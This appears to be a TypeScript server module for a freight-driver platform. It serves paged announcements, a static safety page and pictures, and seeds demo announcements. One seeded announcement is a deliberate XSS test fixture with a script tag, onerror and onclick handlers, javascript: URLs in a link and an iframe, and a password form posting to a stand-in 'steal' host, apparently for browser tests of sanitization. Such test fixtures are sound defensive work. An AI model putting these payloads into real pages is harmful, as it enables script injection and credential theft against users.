import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import type { Area } from '../context';
import type { Db } from '../db';
import { ApiError, badRequest, CODE_NOT_FOUND, RawReply } from '../envelope';
import { pageParam } from '../validate';

/** The article kind and status of the platform's published announcements. */
export const NOTICE_TYPE = 325;
export const NOTICE_STATUS = 24;

/** Pictures the seeded announcements show, shipped with the server and served under the picture host. */
const PICTURES_DIR = join(__dirname, '..', 'notice_pictures');
const PICTURES: Record<string, string> = {
  'safe_driving.png': 'safe_driving.png',
  'weighbridge.png': 'weighbridge.png',
  // The demo data's certificates (seed.ts), drawn for it like the announcements' pictures.
  'demo_licence.png': 'demo_licence.png',
  'demo_permit.png': 'demo_permit.png',
};
export const NOTICE_PICTURE_PATH = '/cdn/notices';

interface ArticleRow {
  id: string;
  alias: string | null;
  type: number | null;
  status: number | null;
  title: string;
  content: string;
  cover: string | null;
  source: string | null;
  publish_time: number | null;
  created_at: number | null;
  created_by: number | null;
  updated_at: number | null;
  updated_by: number | null;
  author: number | null;
  del: number;
  sort_index: number | null;
  num: number | null;
  pid: string | null;
  source_key: string | null;
  txt_type: number | null;
  version: string | null;
}

/** One announcement of a page, keys in the order the app declares them. */
function itemJson(row: ArticleRow) {
  return {
    content: row.content,
    cover: row.cover,
    title: row.title,
    publishTime: row.publish_time,
    id: row.id,
    source: row.source,
  };
}

/** The whole article, every key the detail record has, in its order. */
function detailJson(row: ArticleRow) {
  return {
    alias: row.alias,
    author: row.author,
    content: row.content,
    cover: row.cover,
    createAt: row.created_at,
    createBy: row.created_by,
    del: row.del,
    id: row.id,
    index: row.sort_index,
    num: row.num,
    pid: row.pid,
    publishTime: row.publish_time,
    source: row.source,
    sourceKey: row.source_key,
    status: row.status,
    title: row.title,
    txtType: row.txt_type,
    type: row.type,
    updateAt: row.updated_at,
    updateBy: row.updated_by,
    version: row.version,
  };
}

function optionalInt(body: Record<string, unknown>, key: string): number | null {
  const value = body[key];
  if (value === undefined || value === null) return null;
  if (typeof value !== 'number' || !Number.isInteger(value)) throw badRequest('查询参数不正确');
  return value;
}

/** Newest first unless the order asks for publication time ascending. */
function ascending(page: Record<string, unknown>): boolean {
  const order = page.order;
  if (order === undefined || order === null) return false;
  if (typeof order !== 'object' || Array.isArray(order)) throw badRequest('排序参数不正确');
  const byPublish = (order as Record<string, unknown>)['a.publish_time'];
  if (byPublish === undefined || byPublish === null) return false;
  if (typeof byPublish !== 'boolean') throw badRequest('排序参数不正确');
  return byPublish;
}

export const noticesArea: Area = ({ root }, { db }) => {
  // Announcements are public, like the agreements: no session needed to read them.
  root.post('/dim/article/g/page', ({ body }) => {
    const rawPage = body.page ?? {};
    if (typeof rawPage !== 'object' || rawPage === null || Array.isArray(rawPage)) {
      throw badRequest('分页参数不正确');
    }
    const page = rawPage as Record<string, unknown>;
    const current = pageParam(page.current, 1);
    const size = pageParam(page.size, 20, { size: true });
    const type = optionalInt(body, 'type');
    const status = optionalInt(body, 'status');
    const where = 'del = 0 AND (? IS NULL OR type = ?) AND (? IS NULL OR status = ?)';
    const args = [type, type, status, status];
    const total = db
      .prepare(`SELECT COUNT(*) FROM articles WHERE ${where}`)
      .pluck()
      .get(...args) as number;
    // The direction is one of two fixed words, never the caller's text.
    const direction = ascending(page) ? 'ASC' : 'DESC';
    const rows = db
      .prepare(
        `SELECT * FROM articles WHERE ${where}
         ORDER BY publish_time IS NULL, publish_time ${direction}, rowid ${direction} LIMIT ? OFFSET ?`,
      )
      .all(...args, size, (current - 1) * size) as ArticleRow[];
    return { items: rows.map(itemJson), total, current, size };
  });

  root.get('/dim/article/g/get/:id', ({ params }) => {
    const row = db.prepare('SELECT * FROM articles WHERE id = ? AND del = 0').get(params.id) as
      ArticleRow | undefined;
    if (!row) throw new ApiError('公告不存在');
    return detailJson(row);
  });

  // The page the safety announcement links to, so the demo's link opens something on this server.
  root.get(
    SAFETY_PAGE_PATH,
    () =>
      new RawReply(Buffer.from(SAFETY_PAGE), 'text/html; charset=utf-8', 200, {
        'X-Content-Type-Options': 'nosniff',
        'Content-Security-Policy': "default-src 'none'; style-src 'unsafe-inline'",
      }),
  );

  root.get(`${NOTICE_PICTURE_PATH}/:name`, ({ params }) => {
    const file = Object.hasOwn(PICTURES, params.name) ? PICTURES[params.name] : undefined;
    if (!file) throw new ApiError('图片不存在', CODE_NOT_FOUND, 404);
    return new RawReply(readFileSync(join(PICTURES_DIR, file)), 'image/png', 200, {
      'Cache-Control': 'public, max-age=86400',
      'X-Content-Type-Options': 'nosniff',
      'Content-Security-Policy': "default-src 'none'",
    });
  });
};

export const SAFETY_PAGE_PATH = '/help/safety.html';
const SAFETY_PAGE = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1.0"><title>安全手册</title>
<style>body{font-family:sans-serif;padding:16px;color:#333;line-height:1.6}</style></head>
<body><h2>司机安全手册</h2><p>一、出车前检查刹车、灯光、轮胎和篷布。</p>
<p>二、按磅单核定吨位装货，严禁超载。</p><p>三、连续驾驶不超过4小时，雨雾天气减速慢行。</p></body></html>`;

const MINUTE = 60 * 1000;
const DAY = 24 * 60 * MINUTE;

/** What the hostile announcement would do if anything in it ran: the browser flows look for it. */
export const HOSTILE_MARK = '__noticeRan';

const HOSTILE_BODY = `<h4>现场要求</h4>
<p onclick="window.${HOSTILE_MARK}='onclick'" style="display:none">各位司机师傅：装卸货时请服从现场指挥，按顺序过磅。</p>
<script>window.${HOSTILE_MARK} = 'script'; alert('script');</script>
<img src="notices/missing.png" onerror="window.${HOSTILE_MARK}='onerror'; alert('onerror')" alt="现场示意图">
<p>磅单照片须清晰完整，<a href="javascript:window.${HOSTILE_MARK}='link'">查看拍摄要求</a>。</p>
<iframe src="javascript:window.${HOSTILE_MARK}='iframe'">内嵌页面已停用</iframe>
<form action="https://example.invalid/steal"><input name="password">请勿在此填写密码</form>
<style>p { display: none }</style>`;

const RICH_BODY = `<h4>出车前后请注意</h4>
<p>各位司机师傅：春运期间车流量大，雨雾天气多，请务必做到以下几点：</p>
<ol>
  <li><b>不超载</b>：按磅单核定吨位装货；</li>
  <li><b>不疲劳驾驶</b>：连续驾驶不超过<i>4小时</i>；</li>
  <li>出车前检查刹车、灯光和篷布。</li>
</ol>
<img src="notices/safe_driving.png" alt="安全行车">
<p>遇到紧急情况请联系车队长，<br>或查看<a href="/help/safety.html">安全手册</a>。</p>`;

const WEIGHBRIDGE_BODY = `<h4>拍摄要点</h4>
<p>确认装卸货时上传的磅单照片须满足：</p>
<ul>
  <li>四角完整，不遮挡；</li>
  <li>净重、车牌号、<strong>日期</strong>清晰可读；</li>
  <li>不得翻拍屏幕或截图。</li>
</ul>
<img src="notices/weighbridge.png" alt="磅单示例">
<p><em>不符合要求的磅单将被退回。</em></p>`;

/** Announcements for the messages tab: more than one page, newest first, one of them hostile. */
export function seedNotices(db: Db, now: number): void {
  const insert = db.prepare(
    `INSERT INTO articles (id, alias, type, status, title, content, cover, source, publish_time, created_at,
       created_by, updated_at, updated_by, author, del, sort_index, num, pid, source_key, txt_type, version)
     VALUES (@id, NULL, ${NOTICE_TYPE}, ${NOTICE_STATUS}, @title, @content, NULL, '砾途平台', @publish, @created,
       1, @created, 1, 1, 0, @index, 0, NULL, NULL, 1, '1')`,
  );
  const add = (index: number, id: string, title: string, content: string, daysAgo: number) =>
    insert.run({
      id,
      title,
      content,
      index,
      publish: now - daysAgo * DAY,
      created: now - daysAgo * DAY - 30 * MINUTE,
    });
  add(1, 'n3001', '关于规范装卸货的通知', HOSTILE_BODY, 0.5);
  add(2, 'n3002', '春运期间安全行车提示', RICH_BODY, 1);
  add(3, 'n3003', '磅单拍摄要求', WEIGHBRIDGE_BODY, 2);
  for (let i = 4; i <= 23; i++) {
    add(
      i,
      `n30${String(i).padStart(2, '0')}`,
      `平台运营周报（第${24 - i}期）`,
      `<p>本周平台共完成运单${1000 + i * 37}单，感谢各位司机师傅的辛苦付出。</p>`,
      i * 7,
    );
  }
}
